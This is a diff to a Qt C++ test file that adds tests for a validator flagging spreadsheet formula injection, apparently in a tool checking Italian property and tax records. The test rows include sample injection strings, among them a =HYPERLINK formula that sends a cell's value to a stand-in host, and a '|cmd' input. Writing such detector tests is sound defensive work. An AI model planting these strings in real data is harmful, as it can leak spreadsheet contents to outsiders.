@@ -3,6 +3,7 @@
 // means none.
 
 #include "checks/dates.h"
+#include "checks/formula.h"
 #include "checks/order_numbers.h"
 #include "checks/property_block.h"
 #include "checks/tax_code.h"
@@ -60,6 +61,8 @@ private slots:
     void orderNumbersAcrossSheets();
     void coOwnerOrderNumber_data();
     void coOwnerOrderNumber();
+    void readAsFormula_data();
+    void readAsFormula();
 };
 
 void TestChecks::taxCode_data()
@@ -610,6 +613,33 @@ void TestChecks::coOwnerOrderNumber()
     const QStringList sheet1{"1", "2", "3"};
     const QStringList sheet2{"4", "5", ""};
     QTEST(shown(checkCoOwnerOrderNumber(number, sheet1 + sheet2)), "problem");
+}
+
+void TestChecks::readAsFormula_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("problem");
+    const QString formula =
+        QStringLiteral("inizia con un carattere che i fogli di calcolo leggono come formula");
+    QTest::newRow("a link carrying a cell")
+        << R"(=HYPERLINK("http://example.org/?"&A1;"VIA ROMA 1"))" << formula;
+    QTest::newRow("plus") << "+39 06 1234" << formula;
+    QTest::newRow("at") << "@SUM(A1)" << formula;
+    QTest::newRow("bar") << "|cmd" << formula;
+    QTest::newRow("minus") << "-2+3" << formula;
+    QTest::newRow("after spaces, which a spreadsheet may trim") << "  =A1" << formula;
+    QTest::newRow("the signs inside") << "VIA ROMA 1 = A+B @ C | D - E" << "";
+    QTest::newRow("an apostrophe first") << "'=A1" << "";
+    QTest::newRow("nothing typed") << "" << "";
+}
+
+void TestChecks::readAsFormula()
+{
+    QFETCH(QString, text);
+    QTEST(shown(checkNotFormula(text)), "problem");
+    // An order number is text too: one a spreadsheet runs is warned, unless it is repeated.
+    const QStringList numbers{text, QStringLiteral("1")};
+    QTEST(shown(checkOrderNumbers(numbers).front()), "problem");
 }
 
 QTEST_APPLESS_MAIN(TestChecks)
